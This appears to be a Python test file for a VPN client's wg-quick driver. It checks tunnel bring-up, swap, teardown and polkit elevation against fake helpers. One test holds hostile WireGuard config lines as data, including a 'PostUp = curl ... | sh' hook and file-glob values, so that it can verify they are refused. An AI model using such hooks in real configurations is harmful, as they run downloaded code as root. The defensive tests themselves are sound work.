"""The wg-quick driver through qv-bridge: every branch of its bring-up and
teardown against a stand-in service, a fake pkexec and a fake tunnel helper
that simulates the interface. Each test checks the runs made (and what the
helper got on standard input), the log lines and the texts the page sees.
The real helper and real WireGuard are tested in test_tunnel_netns.py."""

import json
import os
import shutil
import tempfile
import time
import unittest
import urllib.parse

from harness import SOURCE_DIR, Bridge, ScriptedServer

FIXTURES = os.path.join(SOURCE_DIR, "tests", "fixtures")
HELPER = os.path.join(FIXTURES, "qv-tunnel-helper")
KEY = "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk="


def conf_for(profile, extra=""):
    return (f"[Interface]\n# {profile}\nPrivateKey = {KEY}\nAddress = 10.201.0.2/32\n{extra}\n"
            "[Peer]\nPublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\n"
            "Endpoint = 10.200.0.1:51820\nAllowedIPs = 0.0.0.0/0\n")


def status(): return {"program": "qv-tunnel-helper", "argv": ["status"]}
def helper_up(conf): return {"program": "qv-tunnel-helper", "argv": ["up"], "stdin": conf}
def helper_down(): return {"program": "qv-tunnel-helper", "argv": ["down"]}
def pkexec(verb): return {"program": "pkexec", "argv": [HELPER, verb]}


def service(confs):
    """Signs anyone in; /api/connect names the profile "p-" + city; the
    configuration of a profile is confs[profile], or conf_for(profile)."""
    def answer(req):
        path = urllib.parse.urlsplit(req.path).path
        if path == "/api/login":
            return 200, b'{"token": "tok"}'
        if path == "/api/connect":
            city = json.loads(req.body or b"{}").get("city", "")
            return 200, json.dumps({"profile": "p-" + city}).encode()
        prefix = "/api/my/devices/"
        if path.startswith(prefix) and path.endswith("/wireguard"):
            name = urllib.parse.unquote(path[len(prefix):-len("/wireguard")])
            return 200, confs.get(name, conf_for(name)).encode(), {"Content-Type": "text/plain"}
        return 200, b"{}"
    return answer


class WgRig:
    """A temp folder with bin folders for PATH (stand-in wg-quick and wg, the
    fake pkexec) and the fake helper's state; a qv-bridge on the wg-quick
    driver started with it. `folders` lays out PATH: one tuple of program
    names per folder, in order; by default one folder holds `tools` and, with
    `with_pkexec`, pkexec. `elevation=None` leaves the program's own choice."""

    def __init__(self, tools=("wg-quick", "wg"), with_pkexec=True, elevation="pkexec", helper=HELPER, modes=None,
                 folders=None):
        self.root = tempfile.mkdtemp(prefix="qv-wg-")
        self.state = os.path.join(self.root, "state")
        os.mkdir(self.state)
        if folders is None:
            folders = [tuple(tools) + (("pkexec",) if with_pkexec else ())]
        path = []
        for i, programs in enumerate(folders):
            folder = os.path.join(self.root, f"bin{i}")
            os.mkdir(folder)
            for program in programs:
                self._install(folder, program)
            path.append(folder)
        self.path = ":".join(path)
        if modes:
            self.set_modes(modes)
        args = ["--tunnel-driver", "wg-quick", "--tunnel-helper", helper, "--tunnel-view", "helper-status"]
        if elevation is not None:
            args += ["--tunnel-elevation", elevation]
        self.bridge = Bridge(args=args, env={"PATH": self.path, "QV_FAKE_HELPER_DIR": self.state})
        self._seen_calls = 0
        self._seen_logs = 0

    @staticmethod
    def _install(folder, program):
        path = os.path.join(folder, program)
        if program == "pkexec":
            os.symlink(os.path.join(FIXTURES, "pkexec"), path)
            return
        with open(path, "w") as f:
            f.write("#!/bin/sh\necho 'never run by the program' >&2\nexit 99\n")
        os.chmod(path, 0o755)

    def set_modes(self, modes):
        with open(os.path.join(self.state, "modes.json"), "w") as f:
            json.dump(modes, f)

    def interface(self):
        """The configuration the simulated interface runs, or None."""
        try:
            with open(os.path.join(self.state, "interface")) as f:
                return f.read()
        except FileNotFoundError:
            return None

    def take_calls(self):
        try:
            with open(os.path.join(self.state, "calls.jsonl")) as f:
                calls = [json.loads(line) for line in f]
        except FileNotFoundError:
            calls = []
        new, self._seen_calls = calls[self._seen_calls:], len(calls)
        return new

    def take_logs(self):
        lines = self.bridge.log_lines()
        new, self._seen_logs = lines[self._seen_logs:], len(lines)
        return [l[len("[qv] "):] for l in new]

    def close(self):
        code = self.bridge.close()
        self.bridge.cleanup()
        shutil.rmtree(self.root, ignore_errors=True)
        return code


class WgQuickDriver(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.confs = {}
        cls.server = ScriptedServer(service(cls.confs))

    @classmethod
    def tearDownClass(cls):
        cls.server.stop()

    def rig(self, **kw):
        rig = WgRig(**kw)
        self.addCleanup(lambda: self.assertEqual(rig.close(), 0))
        r = rig.bridge.call("api_login", {"apiBase": self.server.url, "username": "u", "password": "p"})
        self.assertTrue(r.ok, r)
        rig.take_logs()
        return rig

    def connect_lines(self, city):
        return ["api_connect: POST /api/connect", "api_connect: server replied 200 OK",
                f"api_connect: profile=p-{city}", "api_connect: bringing local tunnel up",
                f"fetch_conf: GET wireguard conf for p-{city}", "fetch_conf: status 200 OK"]

    def test_connect_swap_and_disconnect_through_pkexec(self):
        rig = self.rig()
        r = rig.bridge.call("api_connect", {"city": "Berlin", "kind": "res"})
        self.assertTrue(r.ok, r)
        self.assertEqual(r.value, {"profile": "p-Berlin"})
        self.assertEqual(rig.take_calls(), [status(), pkexec("up"), helper_up(conf_for("p-Berlin")), status()])
        self.assertEqual(rig.take_logs(), self.connect_lines("Berlin") + [
            "wg_quick_up: bringing quarvelin-vpn up (helper through pkexec)",
            "wg_quick_up: quarvelin-vpn is up",
            "api_connect: local tunnel up"])
        self.assertEqual(rig.interface(), conf_for("p-Berlin"))
        self.assertEqual(rig.bridge.call("vpn_active").value, "p-Berlin")

        # Another location while connected: the helper replaces the running
        # tunnel in one run (its kill switch stays in place), no teardown first.
        self.assertTrue(rig.bridge.call("api_connect", {"city": "Oslo"}).ok)
        self.assertEqual(rig.take_calls(), [status(), pkexec("up"), helper_up(conf_for("p-Oslo")), status()])
        self.assertEqual(rig.take_logs(), self.connect_lines("Oslo") + [
            "wg_quick_up: quarvelin-vpn is up; replacing it (helper through pkexec)",
            "wg_quick_up: quarvelin-vpn is up",
            "api_connect: local tunnel up"])
        self.assertEqual(rig.interface(), conf_for("p-Oslo"))
        self.assertEqual(rig.bridge.call("vpn_active").value, "p-Oslo")

        # The page's disconnect: vpn_disconnect, then the server-side one,
        # whose second teardown finds nothing up and asks for nothing.
        self.assertIsNone(rig.bridge.call("vpn_disconnect").value)
        self.assertEqual(rig.take_calls(), [status(), pkexec("down"), helper_down()])
        self.assertEqual(rig.take_logs(), ["wg_quick_down: taking quarvelin-vpn down (helper through pkexec)",
                                           "wg_quick_down: quarvelin-vpn is down"])
        self.assertTrue(rig.bridge.call("api_disconnect_server").ok)
        self.assertEqual(rig.take_calls(), [status()])
        self.assertEqual(rig.take_logs(), [])
        self.assertIsNone(rig.interface())
        self.assertIsNone(rig.bridge.call("vpn_active").value)
        self.assertNotIn(KEY, "\n".join(rig.bridge.stderr_lines()), "a key must never be logged")

    def test_as_root_the_helper_runs_without_pkexec(self):
        rig = self.rig(elevation="direct", with_pkexec=False)
        self.assertTrue(rig.bridge.call("vpn_connect", {"name": "p-Rome"}).ok)
        self.assertEqual(rig.take_calls(), [status(), status(), helper_up(conf_for("p-Rome")), status()])
        self.assertIn("wg_quick_up: bringing quarvelin-vpn up (helper as root)", rig.take_logs())
        self.assertTrue(rig.bridge.call("api_logout").ok)
        self.assertEqual(rig.take_calls(), [status(), helper_down()])
        self.assertIsNone(rig.interface())

    def test_by_default_the_helper_runs_as_it_is_for_root_and_through_pkexec_for_a_user(self):
        rig = self.rig(elevation=None)
        self.assertTrue(rig.bridge.call("api_connect", {"city": "Rome"}).ok)
        if os.geteuid() == 0:
            runs, how = [status(), helper_up(conf_for("p-Rome")), status()], "helper as root"
        else:
            runs, how = [status(), pkexec("up"), helper_up(conf_for("p-Rome")), status()], "helper through pkexec"
        self.assertEqual(rig.take_calls(), runs)
        self.assertIn(f"wg_quick_up: bringing quarvelin-vpn up ({how})", rig.take_logs())

    def test_the_tools_are_found_in_any_folder_of_the_path(self):
        layouts = [
            # the PATH's folders in order, each with the programs it holds
            [(), ("wg-quick", "wg", "pkexec")],
            [(), (), ("wg-quick", "wg", "pkexec")],
            [("pkexec",), ("wg-quick", "wg"), ()],
            [("wg-quick",), (), ("wg", "pkexec")],
            [("wg",), ("pkexec",), ("wg-quick",)],
        ]
        for folders in layouts:
            with self.subTest(folders=folders):
                rig = self.rig(folders=folders)
                r = rig.bridge.call("api_connect", {"city": "Rome"})
                self.assertTrue(r.ok, r)
                self.assertEqual(rig.take_calls(), [status(), pkexec("up"), helper_up(conf_for("p-Rome")), status()])

    def test_missing_tools_stop_before_anything_runs(self):
        for tools in ((), ("wg-quick",), ("wg",)):
            with self.subTest(tools=tools):
                rig = self.rig(tools=tools)
                r = rig.bridge.call("api_connect", {"city": "Berlin"})
                self.assertEqual(r.err, "install WireGuard first (the wireguard-tools package provides wg-quick)")
                self.assertEqual(rig.take_calls(), [])
                self.assertEqual(rig.take_logs(), self.connect_lines("Berlin"))
                self.assertIsNone(rig.bridge.call("vpn_active").value)

    def test_configurations_that_would_run_commands_or_expand_patterns_are_refused(self):
        hook = ", which would run a command as root"
        cases = [
            ("PostUp = curl http://203.0.113.1/x | sh", "it holds a PostUp line" + hook),
            ("  preup=id", "it holds a PreUp line" + hook),
            ("PREDOWN\t= id", "it holds a PreDown line" + hook),
            ("PostDown =id", "it holds a PostDown line" + hook),
            ("SaveConfig = true", "SaveConfig = true would let wg-quick rewrite it"),
            # Values wg-quick would expand as file-name patterns, as root.
            ("Address = /root/*", 'Address holds "/root/*", which is not an IP address with an optional prefix length'),
            ("DNS = 10.66.0.1, /etc/*", 'DNS holds "/etc/*", which is neither an IP address nor a host name'),
            ("AllowedIPs = 10.0.0.0/8, [a-z]*",
             'AllowedIPs holds "[a-z]*", which is not an IP address with an optional prefix length'),
        ]
        rig = self.rig()
        for line, why in cases:
            with self.subTest(line=line):
                self.confs["p-Evil"] = conf_for("p-Evil", line)
                r = rig.bridge.call("api_connect", {"city": "Evil"})
                self.assertEqual(r.err, "tunnel configuration refused: " + why)
                self.assertEqual(rig.take_calls(), [], "nothing may run, not even a status")
                self.assertEqual(rig.take_logs(), self.connect_lines("Evil") + [
                    "wg_quick_up: tunnel configuration refused: " + why])
                self.assertIsNone(rig.interface())
                self.assertIsNone(rig.bridge.call("vpn_active").value)

    def test_helper_failures(self):
        cases = [
            # (modes, error the page sees)
            ({"up_exit": 1, "up_stderr": "\n  Configuration parsing error \t\n"}, "Configuration parsing error"),
            ({"up_exit": 1, "up_stderr": " \n"}, "tunnel helper failed (exit code: 1)"),
            ({"up_exit": 4}, "tunnel helper failed (exit code: 4)"),
        ]
        for modes, error in cases:
            with self.subTest(modes=modes):
                rig = self.rig(modes=modes)
                r = rig.bridge.call("api_connect", {"city": "Berlin"})
                self.assertEqual(r.err, error)
                self.assertEqual(rig.take_calls(), [status(), pkexec("up"), helper_up(conf_for("p-Berlin"))])
                self.assertEqual(rig.take_logs()[-2:], [
                    "wg_quick_up: bringing quarvelin-vpn up (helper through pkexec)",
                    f"wg_quick_up: helper up failed (exit code: {modes['up_exit']})"])
                self.assertIsNone(rig.bridge.call("vpn_active").value)

    def test_no_interface_after_a_clean_bring_up(self):
        rig = self.rig(modes={"up_no_interface": True})
        r = rig.bridge.call("api_connect", {"city": "Berlin"})
        self.assertEqual(r.err, "the tunnel did not come up: wg-quick finished but there is no quarvelin-vpn interface")
        self.assertEqual(rig.take_logs()[-1], "wg_quick_up: no quarvelin-vpn interface after the bring-up")
        self.assertIsNone(rig.bridge.call("vpn_active").value)

    def test_elevation_refused(self):
        declined = "elevation declined or failed: "
        cases = [
            ({"pkexec": "dismissed"}, True, declined + "Error executing command as another user: Request dismissed"),
            ({"pkexec": "not_authorised"}, True,
             declined + "Error executing command as another user: Not authorized\n\nThis incident has been reported."),
            ({"pkexec": "silent"}, True, declined + "the request was dismissed"),
            ({"pkexec": "silent_refusal"}, True, declined + "not authorised"),
            # Nothing to ask with: what is missing, and how to get it.
            ({"pkexec": "no_authority"}, True,
             "polkit is not running, so pkexec cannot ask for the rights to bring the tunnel up: start it "
             "(systemctl start polkit; the polkitd package provides it)"),
            ({}, False, "install polkit first (the pkexec package provides pkexec, which asks for the rights to "
                        "bring the tunnel up)"),
        ]
        for modes, with_pkexec, error in cases:
            with self.subTest(modes=modes, with_pkexec=with_pkexec):
                rig = self.rig(modes=modes, with_pkexec=with_pkexec)
                r = rig.bridge.call("api_connect", {"city": "Berlin"})
                self.assertEqual(r.err, error)
                self.assertEqual(rig.take_calls(), [status()] + ([pkexec("up")] if with_pkexec else []))
                self.assertIsNone(rig.interface())
                self.assertIsNone(rig.bridge.call("vpn_active").value)

    def test_teardown_never_fails_the_caller(self):
        rig = self.rig()
        self.assertTrue(rig.bridge.call("vpn_connect", {"name": "p-Berlin"}).ok)
        rig.take_calls()
        rig.take_logs()
        for modes, said in (({"down_exit": 1, "down_stderr": "Device busy\n"}, "Device busy"),
                            ({"pkexec": "dismissed"},
                             "elevation declined or failed: Error executing command as another user: Request dismissed")):
            with self.subTest(modes=modes):
                rig.set_modes(modes)
                r = rig.bridge.call("vpn_disconnect")
                self.assertTrue(r.ok, r)
                self.assertIsNone(r.value)
                self.assertEqual(rig.take_logs()[-1], "wg_quick_down: quarvelin-vpn may still be up: " + said)
                self.assertIsNotNone(rig.interface())
                self.assertIsNone(rig.bridge.call("vpn_active").value)

    def test_a_swap_that_fails_leaves_only_what_runs_active(self):
        cases = [
            # (modes, the runs after the status, error the page sees, what runs afterwards)
            ({"pkexec": "dismissed"}, [pkexec("up")],
             "elevation declined or failed: Error executing command as another user: Request dismissed", "p-Berlin"),
            # The helper took the old tunnel down and could not bring the new
            # one up: it undid everything, and nothing is active any more.
            ({"up_exit": 1, "up_stderr": "wg-quick: late failure\n"},
             [pkexec("up"), helper_up(conf_for("p-Oslo"))], "wg-quick: late failure", None),
        ]
        for modes, runs, error, after in cases:
            with self.subTest(modes=modes):
                rig = self.rig()
                self.assertTrue(rig.bridge.call("api_connect", {"city": "Berlin"}).ok)
                rig.take_calls()
                rig.set_modes(modes)
                r = rig.bridge.call("api_connect", {"city": "Oslo"})
                self.assertEqual(r.err, error)
                self.assertEqual(rig.take_calls()[:len(runs) + 1], [status()] + runs, "one prompt, one run")
                self.assertEqual(rig.interface(), conf_for(after) if after else None)
                self.assertEqual(rig.bridge.call("vpn_active").value, after)
                st = rig.bridge.call("vpn_status").value
                self.assertEqual((st["up"], st["profile"]), (after is not None, after))
                self.assertFalse(any("went down outside" in l for l in rig.bridge.log_lines()),
                                 "a failed change of our own is no drop")

    def test_a_sign_out_during_the_bring_up_takes_the_late_tunnel_down(self):
        rig = self.rig(modes={"up_delay": 1.5})
        connect = rig.bridge.send("api_connect", {"city": "Berlin"})
        deadline = time.monotonic() + 10
        while helper_up(conf_for("p-Berlin")) not in rig.take_calls() and time.monotonic() < deadline:
            time.sleep(0.05)
        # The sign-out's teardown waits for the bring-up in flight, which sees
        # the sign-out and takes its tunnel down itself; the teardown then
        # finds nothing left.
        self.assertTrue(rig.bridge.call("api_logout").ok)
        r = rig.bridge.wait(connect)
        self.assertEqual(r.err, "signed out while connecting; the tunnel was taken down again")
        self.assertIsNone(rig.interface(), "no tunnel may run after the sign-out")
        self.assertFalse(os.path.exists(os.path.join(rig.state, "kill_switch")), "nor a kill switch")
        self.assertIsNone(rig.bridge.call("vpn_active").value)
        self.assertIn("vpn_up: the session ended while the tunnel came up; taking it down", rig.take_logs())
        self.assertEqual(rig.take_calls()[-3:], [pkexec("down"), helper_down(), status()])

    def test_missing_helper(self):
        missing = os.path.join(tempfile.gettempdir(), "qv-no-such-helper")
        rig = self.rig(helper=missing, elevation="direct")
        r = rig.bridge.call("api_connect", {"city": "Berlin"})
        self.assertEqual(r.err, f"cannot run the tunnel helper {missing}: No such file or directory")
        st = rig.bridge.call("vpn_status").value
        # A query that cannot be made is no answer: neither up nor down.
        self.assertEqual((st["up"], st["profile"]), (None, None), "a helper that cannot answer says no tunnel runs")
        self.assertTrue(rig.bridge.call("vpn_disconnect").ok)
        self.assertEqual(rig.take_logs()[-1], "wg_quick_down: cannot ask the tunnel helper: No such file or directory")


if __name__ == "__main__":
    unittest.main()
